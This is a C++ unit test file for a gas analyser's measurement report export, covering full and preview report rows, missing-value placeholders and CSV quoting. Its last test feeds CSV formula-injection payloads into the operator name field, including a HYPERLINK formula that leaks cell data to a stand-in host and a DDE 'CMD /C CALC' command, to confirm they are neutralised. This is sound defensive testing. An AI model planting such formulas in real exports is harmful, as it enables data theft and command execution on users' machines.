// The report list of a record: the full form and the preview per product,
// the lines of sensors that were not recorded, the closing of empty
// sections, and the CSV rows.
#include "Mea.h"

#include "MeaSample.h"
#include "PrintIt.h"
#include "Settings.h"

#include <algorithm>
#include <gtest/gtest.h>
#include <string>
#include <vector>

namespace {

using ReportRows = std::vector<std::string>;

// Each line as "type|name|value".
ReportRows Lines(const VZ::List<Mea::Item>& list)
{
    ReportRows rows;
    // Goes through the list with its handle until that is nil, so an empty list gives no rows.
    for (VZ::List<Mea::Item>::Handle h = list.First(); !h.IsNil(); h.Next())
        rows.push_back(std::string(1, h().type) + "|" + h().name.toStdString() + "|" +
                       h().value.toStdString());
    return rows;
}

ReportRows Report(const Mea& m, bool pv)
{
    // A fresh list for each call, so that reports compared in one test cannot mix. pv chooses the
    // preview instead of the full form.
    VZ::List<Mea::Item> list;
    m.Export(list, pv);
    return Lines(list);
}

class MeaReportTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        // settings is shared by the whole program. It is saved before the defaults overwrite it,
        // and TearDown puts it back, so the texts expected here do not depend on tests that ran
        // before.
        saved = settings;
        settings = def;
    }
    void TearDown() override { settings = saved; }

    Settings saved;
};

// The time and date lines of SampleMea(1) in the current language.
std::string Time()
{
    // The expected text goes through the same print function as the program's, so the tests check
    // where the time stands and not how it is formatted.
    return PrintTime(SampleMea(1).dateTime.GetTime(), true).toStdString();
}
std::string Date()
{
    return PrintDate(SampleMea(1).dateTime.GetDate()).toStdString();
}

TEST_F(MeaReportTest, FullFormOfAMeasurement)
{
    Mea m = SampleMea(1);
#if PRODUCT_TAVRIN
    // SampleMea has no He amount. With the sensor present but its value missing, the He rows have
    // to appear with "n.v." and dashes instead of being left out.
    m.sensorHe = m.sensorSf6;
    m.sensorHe.type = MarloDev::SENSOR_HE;
#endif
    // The first character is the type of the row: "-" opens a section, "x" is a plain line and "*"
    // marks the overall result.
    ReportRows expected = {
        "-|Allgemein|",        "x|• Name|M1",          "x|• Zeit|" + Time(),     "x|• Datum|" + Date(),
        "x|• Temperatur|23°C", "x|• Luftfeuchte|41 %", "x|• Luftdruck|1013 hPa", "x|• Durchflussdauer|450 s",
        "-|Auswertung|"};
#if PRODUCT_ORVANE
    // HF has a value but no limit, so it shows "n.v." in the evaluation and dashes among the
    // limits. CO has a value only and appears in neither of these two sections.
    const ReportRows product = {"x|• SF6 [N2]|Normal",      "x|• SO2|Normal",
                                "x|• Feuchte|Normal",       "x|• HF|n.v.",
                                "*|• Ergebnis →|Bestanden", "-|Sensorwerte|",
                                "x|• SF6 [N2]|91.0 Vol.-%", "x|• SO2|1.5 ppmv",
                                "x|• Feuchte|-40 °C",       "x|• HF|0.2 ppmv",
                                "x|• CO|12.3 ppmv",         "-|Grenzen|",
                                "x|• Min. SF6|97.0 Vol.-%", "x|• Max. SO2|12.0 ppmv",
                                "x|• Max. Feuchte|-36 °C",  "x|• Max. HF|------ ppmv"};
#elif PRODUCT_PELLIX
    const ReportRows product = {"x|• Novec 4710|Normal",    "x|• Feuchte|Normal", "x|• O2|Normal",
                                "*|• Ergebnis →|Bestanden", "-|Sensorwerte|",     "x|• Novec 4710|4.0 %",
                                "x|• Feuchte|-40 °C",       "x|• O2|20.95 %",     "-|Grenzen|",
                                "x|• Min. Novec|6.0 %",     "x|• Min. O2|5.00 %", "x|• Max. Feuchte|-36 °C"};
#elif PRODUCT_TAVRIN
    // He is listed in all three sections although nothing was measured: "n.v." as its evaluation,
    // "--- %" as its value, and its limit as usual.
    const ReportRows product = {"x|• SF6|Normal",
                                "x|• He|n.v.",
                                "x|• Feuchte|Normal",
                                "x|• O2|Normal",
                                "*|• Ergebnis →|Bestanden",
                                "-|Sensorwerte|",
                                "x|• SF6|0.1 %",
                                "x|• He|--- %",
                                "x|• Feuchte|-40 °C",
                                "x|• O2|0.25 %",
                                "-|Grenzen|",
                                "x|• Max. Sf6|0.3 %",
                                "x|• Max. He|0.3 %",
                                "x|• Max. O2|0.50 %",
                                "x|• Max. Feuchte|-36 °C"};
#endif
    const ReportRows pressures = {"-|Druck|",
                                  "x|• Gasraum|5.200 bar (Abs.)",
                                  "x|• Einlass|1.200 bar (Abs.)",
                                  "x|• Gegen|0.015 bar",
                                  "x|• Betrieb|2.500 bar (Abs.)",
                                  "x|• Depot|4.200 bar"};
    // The product's rows have to be in place before the pressures, because Orvane searches them
    // for the heading of the limits.
    expected.insert(expected.end(), product.begin(), product.end());
    // The pressures come before the limits in Orvane, after them otherwise.
#if PRODUCT_ORVANE
    const auto at = std::find(expected.begin(), expected.end(), "-|Grenzen|");
#else
    const auto at = expected.end();
#endif
    // Inserting may move the vector's memory, so the position is taken after the last change and
    // not used again after this line.
    expected.insert(at, pressures.begin(), pressures.end());
    // The two blanks before the version belong to the report. The CSV form reduces them to one.
    const ReportRows others = {"-|Sonstige|", "x|• HMI-Anw.|Sample  (V1.81)", "x|• HMI-Board|10",
                               "x|• MDev-Anw.|16  (V5.4)", "x|• MDev-Board|17  (V2.0)"};
    expected.insert(expected.end(), others.begin(), others.end());
    EXPECT_EQ(Report(m, false), expected);
    // The list is emptied first.
    VZ::List<Mea::Item> list;
    m.Export(list, false);
    // A second export into the filled list must give the same rows once, not twice.
    m.Export(list, false);
    EXPECT_EQ(Lines(list), expected);
}

TEST_F(MeaReportTest, PreviewOfAMeasurementWithOneGasSensorOnly)
{
    Mea m = SampleMea(1);
    // A default profile stands for a sensor that was not recorded. Its rows then disappear from
    // the evaluation and from the values.
    const MarloDev::SensorProfile none;
    m.sensorHum = none;
    m.sensorPressComp = none;
#if PRODUCT_ORVANE
    m.sensorSO2 = m.sensorHF = m.sensorCO = none;
    const ReportRows gas = {"x|• SF6 [N2]|Normal", "*|• Ergebnis →|Bestanden", "-|Sens.werte|",
                            "x|• SF6 [N2]|91.0 Vol.-%"};
#elif PRODUCT_PELLIX
    m.sensorO2 = none;
    const ReportRows gas = {"x|• Novec 4710|Normal", "*|• Ergebnis →|Bestanden", "-|Sens.werte|",
                            "x|• Novec 4710|4.0 %"};
#elif PRODUCT_TAVRIN
    m.sensorO2 = none;
    const ReportRows gas = {"x|• SF6|Normal", "*|• Ergebnis →|Bestanden", "-|Sens.werte|", "x|• SF6|0.1 %"};
#endif
    // Temperature, humidity, air pressure and flow time are in the sample too, but the preview
    // leaves them out.
    ReportRows expected = {"-|Allgemein|", "x|• Name|M1", "x|• Zeit|" + Time(), "x|• Datum|" + Date(),
                           "-|Auswertung|"};
    expected.insert(expected.end(), gas.begin(), gas.end());
    // The preview also drops Gasraum and Depot, although the sample has both values, and it ends
    // here without the limits and the Sonstige section.
    const ReportRows pressures = {"-|Druck|", "x|• Einlass|1.200 bar (Abs.)", "x|• Gegen|0.015 bar",
                                  "x|• Betrieb|2.500 bar (Abs.)"};
    expected.insert(expected.end(), pressures.begin(), pressures.end());
    EXPECT_EQ(Report(m, true), expected);

    // No sensor at all: the empty section gets one empty line.
    m.sensorHum = none;
#if PRODUCT_ORVANE
    m.sensorSF6 = none;
#elif PRODUCT_PELLIX
    m.sensorNovec = none;
#elif PRODUCT_TAVRIN
    m.sensorSf6 = none;
#endif
    const ReportRows preview = Report(m, true);
    // Five rows up to the evaluation heading, the result, the sensor heading with its empty line,
    // and the pressure heading with three rows make 12. The check is fatal because the lines below
    // use fixed indexes.
    ASSERT_EQ(preview.size(), 12u);
    // The evaluation needs no empty line, since the result row stands there even without a sensor.
    EXPECT_EQ(preview[5], "*|• Ergebnis →|Bestanden");
    EXPECT_EQ(preview[6], "-|Sens.werte|");
    EXPECT_EQ(preview[7], "x||");
    EXPECT_EQ(preview[8], "-|Druck|");
}

TEST_F(MeaReportTest, EmptyRecordShowsEverySectionWithMissingValues)
{
    // A default record has no sensors and no values. Missing values are shown with placeholders,
    // while rows that belong to a sensor are not shown at all.
    const ReportRows full = Report(Mea(), false);
    const ReportRows head = {"-|Allgemein|",          "x|• Name|",
                             "x|• Zeit|--:--:--",     "x|• Datum|--.--.--",
                             "x|• Temperatur|××°C",   "x|• Luftfeuchte|--- %",
                             "x|• Luftdruck|--- hPa", "x|• Durchflussdauer|--- s",
                             "-|Auswertung|",         "*|• Ergebnis →|n.v.",
                             "-|Sensorwerte|",        "x||"};
    // Guards the next line, which would otherwise build a range beyond the end of a shorter
    // report.
    ASSERT_GE(full.size(), head.size());
    EXPECT_EQ(ReportRows(full.begin(), full.begin() + head.size()), head);
#if PRODUCT_ORVANE
    // Gasraum is left out when it has no value, while the other four pressures stay and show
    // dashes. Without sensors there are no limits, so that section gets the empty line.
    const ReportRows rest = {"-|Druck|",
                             "x|• Einlass|----- bar (Abs.)",
                             "x|• Gegen|----- bar",
                             "x|• Betrieb|----- bar (Abs.)",
                             "x|• Depot|----- bar",
                             "-|Grenzen|",
                             "x||"};
#else
    const ReportRows rest = {"-|Grenzen|",
                             "x||",
                             "-|Druck|",
                             "x|• Einlass|----- bar (Abs.)",
                             "x|• Gegen|----- bar",
                             "x|• Betrieb|----- bar (Abs.)",
                             "x|• Depot|----- bar"};
#endif
    // The application name is empty here, which leaves just the two blanks in front of the
    // version.
    const ReportRows tail = {"-|Sonstige|", "x|• HMI-Anw.|  (V--.--)", "x|• HMI-Board|",
                             "x|• MDev-Anw.|---  (V-.-)", "x|• MDev-Board|---  (V-.-)"};
    ReportRows expected = head;
    expected.insert(expected.end(), rest.begin(), rest.end());
    expected.insert(expected.end(), tail.begin(), tail.end());
    EXPECT_EQ(full, expected);
}

#if PRODUCT_ORVANE
TEST_F(MeaReportTest, SF6LabelNamesTheCalibrationGas)
{
    const struct
    {
        VZ::UInt08 tag;
        const char* line;
    } cases[] = {{0, "x|• SF6 [N2]|Normal"}, {1, "x|• SF6 [CF4]|Normal"}, {7, "x|• SF6 [?]|Normal"}};
    // Tag 0 gives N2 and 1 gives CF4. A tag without a known gas, such as 7, shows a question mark
    // and the row stays.
    for (const auto& c : cases) {
        Mea m = SampleMea(1);
        m.sensorSF6.tag = c.tag;
        // Index 5 is the first row of the evaluation, behind the heading, name, time and date and
        // the evaluation's own heading.
        EXPECT_EQ(Report(m, true)[5], c.line);
    }
}
#endif

TEST_F(MeaReportTest, CsvRowsOfTheFullForm)
{
    Mea m = SampleMea(1);
    // Blanks at the ends, a tab, a run of blanks and a line end: all have to go or shrink to one
    // blank. The comma and the quotation marks stay, as CsvRow takes care of them.
    m.name = QStringLiteral("  Feld 3,\tAbschnitt   \"B\"\n");
    VZ::List<Mea::Item> list;
    m.ExportUTF8(list);
    const ReportRows rows = Lines(list);
    // The CSV form changes the texts, not the number of rows, so the indexes of the full form hold
    // here too.
    ASSERT_EQ(rows.size(), Report(m, false).size());
    // In a heading the title moves to the value and "Sektion" takes the place of the name, so that
    // each row fills both columns.
    EXPECT_EQ(rows[0], "-|Sektion|Allgemein");
    EXPECT_EQ(rows[1], "x|Name|Feld 3, Abschnitt \"B\"");
    // The time passes through the same cleaning of white space as the name, so the expected text
    // has to as well.
    EXPECT_EQ(rows[2], "x|Zeit|" + QString::fromStdString(Time()).simplified().toStdString());
    for (const std::string& r : rows) {
        EXPECT_EQ(r.find("•"), std::string::npos) << r;
        EXPECT_EQ(r.find("→"), std::string::npos) << r;
    }
    EXPECT_NE(std::find(rows.begin(), rows.end(), "*|Ergebnis|Bestanden"), rows.end());
    EXPECT_NE(std::find(rows.begin(), rows.end(), "x|HMI-Anw.|Sample (V1.81)"), rows.end());
    EXPECT_NE(std::find(rows.begin(), rows.end(), "-|Sektion|Sonstige"), rows.end());

    // The type of the row is not written. Both fields are always quoted, and the row brings its
    // own CR LF.
    EXPECT_EQ(Mea::CsvRow(list.First()()), QStringLiteral("\"Sektion\",\"Allgemein\"\r\n"));
    Mea::Item quoted;
    quoted.name = QStringLiteral("Name");
    quoted.value = QStringLiteral("Feld \"B\"");
    // A quotation mark inside a field is doubled: Feld "B" becomes "Feld ""B""" with the outer
    // pair.
    EXPECT_EQ(Mea::CsvRow(quoted), QStringLiteral("\"Name\",\"Feld \"\"B\"\"\"\r\n"));
}

// An operator types a name on the keyboard, which has "+" and "-", or takes
// it from an imported list: a name that a spreadsheet would run as a formula
// goes to the CSV file as text, behind an apostrophe. Numbers and the
// program's own texts stay as they are, negative and missing values too.
TEST_F(MeaReportTest, CsvNameThatASpreadsheetWouldRunIsWrittenAsText)
{
    // The name as typed and the value expected in the CSV row. Only the start of the cleaned name
    // counts, and a sign in front of a plain number is allowed: -40 and -1,25 stay, but -40 kV and
    // a single "-" get the apostrophe.
    const struct
    {
        const char* name;
        const char* csv;
    } cases[] = {
        {"=1+2", "'=1+2"},
        {"+HYPERLINK(\"http://x.example/?\"&A1)", "'+HYPERLINK(\"http://x.example/?\"&A1)"},
        {"-2+3+CMD|' /C CALC'!A0", "'-2+3+CMD|' /C CALC'!A0"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {" =1+2", "'=1+2"}, // the blank that would have defused it goes with the white space
        // A tab or a line end goes with the white space too: what follows
        // it decides.
        {"\t=1+2", "'=1+2"},
        {"\r\n+A1", "'+A1"},
        {"\t\rA1", "A1"},
        {"-", "'-"},
        {"-40 kV", "'-40 kV"},
        {"-40", "-40"},
        {"+3.5", "+3.5"},
        {"-1,25", "-1,25"},
        {"Feld 3 = B", "Feld 3 = B"},
        {"'=1", "'=1"},
        {"", ""},
    };
    for (const auto& c : cases) {
        Mea m = SampleMea(1);
        m.name = QString::fromUtf8(c.name);
        // A negative temperature gives "-5°C", which is no plain number. As a name it would get
        // the apostrophe, so it shows that the rule is kept to the name.
        m.inTemperature = Temperature(-5, 23);
        VZ::List<Mea::Item> list;
        m.ExportUTF8(list);
        const ReportRows rows = Lines(list);
        // Row 4 is the last one used below, so five rows must exist.
        ASSERT_GE(rows.size(), 5u);
        EXPECT_EQ(rows[1], std::string("x|Name|") + c.csv) << c.name;
        EXPECT_EQ(rows[4], "x|Temperatur|-5°C") << c.name;
    }
    // With no values the report is full of texts that begin with "-". The name must get its
    // apostrophe while these placeholders stay as they are.
    Mea empty;
    empty.name = QStringLiteral("-A");
    VZ::List<Mea::Item> list;
    empty.ExportUTF8(list);
    const ReportRows rows = Lines(list);
    EXPECT_EQ(rows[1], "x|Name|'-A");
    EXPECT_NE(std::find(rows.begin(), rows.end(), "x|Luftfeuchte|--- %"), rows.end());
    EXPECT_NE(std::find(rows.begin(), rows.end(), "x|Gegen|----- bar"), rows.end());
}

} // namespace
